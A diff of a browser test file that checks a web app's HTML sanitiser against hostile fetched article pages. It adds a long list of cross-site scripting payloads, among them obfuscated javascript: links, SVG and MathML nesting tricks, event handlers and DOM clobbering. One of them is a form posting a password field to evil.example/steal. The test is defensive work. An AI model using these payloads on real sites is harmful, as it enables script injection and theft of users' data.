@@ -1,12 +1,17 @@
-// Hostile server HTML through safeHtml() in a real browser: happy-dom cannot run DOMPurify
-// faithfully, so the sanitiser's guarantees are checked here, in the live app page.
+// Hostile server HTML through safeHtml() and safeFragment() in a real browser: happy-dom cannot
+// run DOMPurify faithfully, so the sanitiser's guarantees are checked here, in the live app page.
 import { build } from 'vite'
 import { fileURLToPath } from 'node:url'
 import { test, expect } from './fixtures'
 
 declare global {
   interface Window {
-    SafeHtmlLib?: { safeHtml(html: unknown): string; ALLOWED_TAGS: readonly string[]; ALLOWED_ATTR: readonly string[] }
+    SafeHtmlLib?: {
+      safeHtml(html: unknown): string
+      safeFragment(html: unknown, options?: { article?: boolean }): DocumentFragment
+      ALLOWED_TAGS: readonly string[]
+      ALLOWED_ATTR: readonly string[]
+    }
   }
 }
 
@@ -42,6 +47,14 @@ const HOSTILE: Case[] = [
 ]
 
 let bundle = ''
+
+// outside sites answer at once (here, pictures that load): a slow name lookup under load would
+// otherwise outlast the wait for every picture to finish
+test.beforeEach(async ({ page }) => {
+  await page.route(/^https?:\/\/[^/]*example(\.com)?[:/]/, (route) =>
+    route.fulfill({ status: 200, contentType: 'image/svg+xml', body: '<svg xmlns="http://www.w3.org/2000/svg" width="1" height="1"/>' }),
+  )
+})
 
 test.beforeAll(async () => {
   const res = await build({
@@ -148,4 +161,185 @@ test('the allow-list survives as written, links and pictures tidied', async ({ p
       '<img src="/static/a.png" alt="相对"><img src="static/b.png"><img src="//cdn.example.com/c.png">' +
       '<video src="/v/a.mp4" poster="//cdn.example.com/p.png" controls="" width="320" height="180"><source src="v/b.mp4"></video><p style="color: red">挤</p>',
   )
+})
+
+// ---------------------------------------------------------------- fetched articles (node form)
+
+/** name, a fetched page, texts that stay, texts that go with their element */
+type ArticleCase = [name: string, html: string, keep: string[], drop: string[]]
+
+const PWN = (n: number | string) => `window.__pwned=${JSON.stringify(String(n))}`
+
+const ARTICLE_HOSTILE: ArticleCase[] = [
+  [
+    'script schemes in every spelling',
+    `<a href="JaVaScRiPt:${PWN(1)}">大写</a><a href="java\tscript:${PWN(2)}">制表</a><a href="java&#x0A;script:${PWN(3)}">换行</a>` +
+      `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${PWN(4)}">实体</a><a href="&#x6A;avascript&colon;${PWN(5)}">十六进制</a>` +
+      `<a href=" \u0001javascript:${PWN(6)}">控制符</a><a href="vbscript:msgbox(1)">旧脚本</a><a href="data:text/html,<script>${PWN(7)}</script>">数据</a>` +
+      `<img data-src="JaVaScRiPt:${PWN(8)}"><img data-src="java\tscript:${PWN(9)}"><video data-src="javascript:${PWN(10)}" poster="javascript:${PWN(11)}" controls>视频</video>链接后`,
+    ['大写', '制表', '换行', '实体', '十六进制', '控制符', '旧脚本', '数据', '视频', '链接后'],
+    [],
+  ],
+  [
+    'data-src with hostile or relative addresses',
+    `<img data-src="data:image/svg+xml,<svg onload=${PWN(12)}>"><img src="${IMG}" data-src="javascript:${PWN(13)}"><iframe data-src="https://evil.example/"></iframe>` +
+      `<video controls><source data-src="vbscript:x"><source data-src="/v/a.mp4"></video><img data-src="/fakeimg/goods-1.svg"><img src="fakeimg/goods-2.svg"><img data-src="//evil.example/x.png"><a href="/home">站内</a>图后`,
+    ['站内', '图后'],
+    [],
+  ],
+  [
+    'svg nesting',
+    `<svg><style><img src=x onerror="${PWN(14)}"></style></svg><svg><foreignObject><p>异物文字</p><img src=x onerror="${PWN(15)}"></foreignObject></svg>` +
+      `<svg><a xlink:href="javascript:${PWN(16)}"><text>图形链接</text></a><animate attributeName="href" to="javascript:${PWN(17)}"></animate></svg><svg><p><style><img src=x onerror="${PWN(18)}"></style></p></svg>图形后`,
+    ['图形后'],
+    ['异物文字', '图形链接'],
+  ],
+  [
+    'mathml nesting',
+    `<math><mtext><table><mglyph><style><img src=x onerror="${PWN(19)}"></style></mglyph></table></mtext></math><math><mi><b>数学文字</b></mi></math>` +
+      `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${PWN(20)}">数学后`,
+    [],
+    ['数学文字'],
+  ],
+  [
+    'srcdoc and srcset',
+    `<iframe srcdoc="<script>parent.__pwned='srcdoc'</script>"></iframe><p srcdoc="x">段落</p><img srcset="https://evil.example/x.png 2x" data-src="${IMG}" alt="图">`,
+    ['段落'],
+    [],
+  ],
+  [
+    'base, meta refresh, link imports',
+    '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><meta http-equiv="set-cookie" content="a=1">' +
+      '<link rel="import" href="https://evil.example/x.html"><link rel="stylesheet" href="https://evil.example/x.css"><link rel="preload" as="script" href="https://evil.example/x.js"><a href="https://example.com/ok">基址后</a>',
+    ['基址后'],
+    [],
+  ],
+  [
+    'forms go with their fields',
+    `<form action="https://evil.example/steal" method="post"><p>表单说明</p><input name="pwd" value="表单字段"><button formaction="javascript:${PWN(21)}">提交按钮</button><textarea>文本框</textarea><select><option>选项</option></select></form>` +
+      `<button onclick="${PWN(22)}">孤按钮</button><input type="image" src="x" onerror="${PWN(23)}">表单后`,
+    ['表单后'],
+    ['表单说明', '提交按钮', '文本框', '选项', '孤按钮'],
+  ],
+  [
+    'style sheets and @import',
+    '<style>@import "https://evil.example/x.css"; * { display: none !important } .van-nav-bar { visibility: hidden }</style>' +
+      '<p style="color: red; background: url(https://evil.example/t.png)">背景段</p><p style="color: red; @import url(https://evil.example/x.css)">导入段</p><p style="color: blue">蓝色段</p>',
+    ['背景段', '导入段', '蓝色段'],
+    ['@import', 'display'],
+  ],
+  [
+    'event handlers on article elements',
+    `<section onclick="${PWN(24)}">节</section><figure onmouseover="${PWN(25)}"><img data-src="${IMG}" onload="${PWN(26)}" onerror="${PWN(27)}"><figcaption onfocus="${PWN(28)}" tabindex="1" autofocus>说明</figcaption></figure>` +
+      `<details open ontoggle="${PWN(29)}">详情</details><video data-src="https://img.example.com/v.mp4" onloadstart="${PWN(30)}" onerror="${PWN(31)}" controls autoplay></video><body onload="${PWN(32)}">正文</body>`,
+    ['节', '说明', '详情', '正文'],
+    [],
+  ],
+  [
+    'embeds and their kin go with their content',
+    '<object data="https://evil.example/x.swf"><param name="movie" value="x">对象内容</object><embed src="https://evil.example/x.swf"><applet code="x">小程序内容</applet>' +
+      '<noscript>无脚本内容</noscript><template>模板内容</template><noembed>内嵌内容</noembed><canvas>画布内容</canvas><script>脚本内容</script><xmp>原样内容</xmp>嵌入后',
+    ['嵌入后'],
+    ['对象内容', '小程序内容', '无脚本内容', '模板内容', '内嵌内容', '画布内容', '脚本内容', '原样内容'],
+  ],
+  [
+    'overlays and the widget kit\'s classes',
+    '<div style="position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 99999; background-color: red">遮挡层</div>' +
+      '<div class="van-overlay van-nav-bar" id="app">类名层</div><section style="margin-top: -100px; position: sticky; top: 0">上移层</section>',
+    ['遮挡层', '类名层', '上移层'],
+    [],
+  ],
+  [
+    'DOM clobbering',
+    `<img id="location" name="cookie" data-src="${IMG}"><a id="defaultView" name="body" href="https://example.com/">钩子</a><form name="__fakePushNamed"><input name="attributes"></form><p id="SafeHtmlLib">段</p>`,
+    ['钩子', '段'],
+    [],
+  ],
+  [
+    'a whole page with its head',
+    `<!DOCTYPE html><html><head><meta charset="utf-8"><title>标题文字</title><base href="https://evil.example/"><style>body{display:none}</style><script>${PWN(33)}</script></head>` +
+      `<body onload="${PWN(34)}"><div id="js_content" style="visibility: hidden; opacity: 0"><section><p>页面正文</p></section></div><script>${PWN(35)}</script></body></html>`,
+    ['页面正文'],
+    ['标题文字'],
+  ],
+]
+
+test('hostile article pages leave nothing harmful once their nodes are inserted', async ({ page, fake }) => {
+  const dialogs: string[] = []
+  page.on('dialog', (d) => {
+    dialogs.push(d.message())
+    void d.dismiss()
+  })
+  const outside: string[] = []
+  page.on('request', (r) => {
+    if (/evil\.example/.test(r.url())) outside.push(r.url())
+  })
+  await page.goto(fake.appUrl)
+  await page.addScriptTag({ content: bundle })
+  const before = await page.evaluate(() => ({ base: document.baseURI, sheets: document.styleSheets.length }))
+
+  const results = await page.evaluate((cases) => {
+    const lib = window.SafeHtmlLib
+    if (!lib) throw new Error('safeHtml not loaded')
+    const tags = new Set(lib.ALLOWED_TAGS)
+    const attrs = new Set([...lib.ALLOWED_ATTR, 'target', 'rel', 'referrerpolicy'])
+    return cases.map(([name, html]) => {
+      const box = document.createElement('div')
+      box.style.cssText = 'contain: content; overflow: hidden'
+      document.body.append(box)
+      box.replaceChildren(lib.safeFragment(html, { article: true }))
+      const problems: string[] = []
+      for (const el of box.querySelectorAll('*')) {
+        if (el.namespaceURI !== 'http://www.w3.org/1999/xhtml' || !tags.has(el.localName)) problems.push(`element ${el.localName}`)
+        for (const a of el.attributes) {
+          if (!attrs.has(a.name)) problems.push(`attribute ${a.name} on ${el.localName}`)
+          // a fetched page's addresses must name their site: nothing relative, no other scheme
+          if (['href', 'src', 'poster'].includes(a.name) && !/^https?:\/\/[^/]/i.test(a.value)) problems.push(`${a.name}=${a.value}`)
+          if (a.name === 'referrerpolicy' && (el.localName !== 'img' || a.value !== 'no-referrer')) problems.push(`referrerpolicy on ${el.localName}`)
+          if (a.name === 'style' && /url\(|expression|javascript|import|position|z-index|visibility|opacity/i.test(a.value)) problems.push(`style=${a.value}`)
+        }
+        if (el.localName === 'img' && el.getAttribute('referrerpolicy') !== 'no-referrer') problems.push('picture sends the referrer')
+        if (getComputedStyle(el).position !== 'static') problems.push(`${getComputedStyle(el).position} ${el.localName}`)
+      }
+      return { name, problems, text: box.textContent ?? '' }
+    })
+  }, ARTICLE_HOSTILE)
+
+  await expect.poll(() => page.evaluate(() => [...document.images].every((img) => img.complete))).toBe(true)
+  expect(dialogs).toEqual([])
+  expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned ?? null)).toBeNull()
+  expect(await page.evaluate(() => ({ base: document.baseURI, sheets: document.styleSheets.length }))).toEqual(before)
+  expect(outside).toEqual([])
+  const { origin, pathname } = new URL(page.url())
+  expect({ origin, pathname }).toEqual({ origin: new URL(fake.appUrl).origin, pathname: new URL(fake.appUrl).pathname })
+
+  expect(Object.fromEntries(results.map((r) => [r.name, r.problems]))).toEqual(Object.fromEntries(ARTICLE_HOSTILE.map(([name]) => [name, []])))
+  for (const [name, , keep, drop] of ARTICLE_HOSTILE) {
+    const text = results.find((r) => r.name === name)?.text ?? ''
+    for (const word of keep) expect(text, `${name} keeps "${word}"`).toContain(word)
+    for (const word of drop) expect(text, `${name} drops "${word}"`).not.toContain(word)
+  }
+})
+
+test('an article keeps its layout elements and lazily loaded pictures, as nodes of the page', async ({ page, fake }) => {
+  await page.goto(fake.appUrl)
+  await page.addScriptTag({ content: bundle })
+  const article =
+    '<section class="x" style="text-align: center"><figure><img class="rich_pages" data-src="https://img.example.com/a.png" src="data:image/gif;base64,R0lGOD" data-ratio="0.5" alt="图" width="300">' +
+    '<figcaption>图注</figcaption></figure><p>正文<a href="https://example.com/more" target="_self">更多</a></p><img src="https://img.example.com/b.png"><img data-src="/fakeimg/c.svg"></section>'
+  const out = await page.evaluate((html) => {
+    const lib = window.SafeHtmlLib
+    if (!lib) throw new Error('safeHtml not loaded')
+    const fragment = lib.safeFragment(html, { article: true })
+    const box = document.createElement('div')
+    box.replaceChildren(fragment)
+    return { html: box.innerHTML, own: box.firstElementChild?.ownerDocument === document, plain: lib.safeHtml('<section><figure><figcaption>说</figcaption></figure></section>') }
+  }, article)
+  expect(out.own).toBe(true)
+  expect(out.html).toBe(
+    '<section style="text-align: center"><figure><img src="https://img.example.com/a.png" alt="图" width="300" referrerpolicy="no-referrer">' +
+      '<figcaption>图注</figcaption></figure><p>正文<a href="https://example.com/more" target="_blank" rel="noopener noreferrer">更多</a></p><img src="https://img.example.com/b.png" referrerpolicy="no-referrer"></section>',
+  )
+  // the string form keeps its rules and takes the new layout elements too
+  expect(out.plain).toBe('<section><figure><figcaption>说</figcaption></figure></section>')
 })
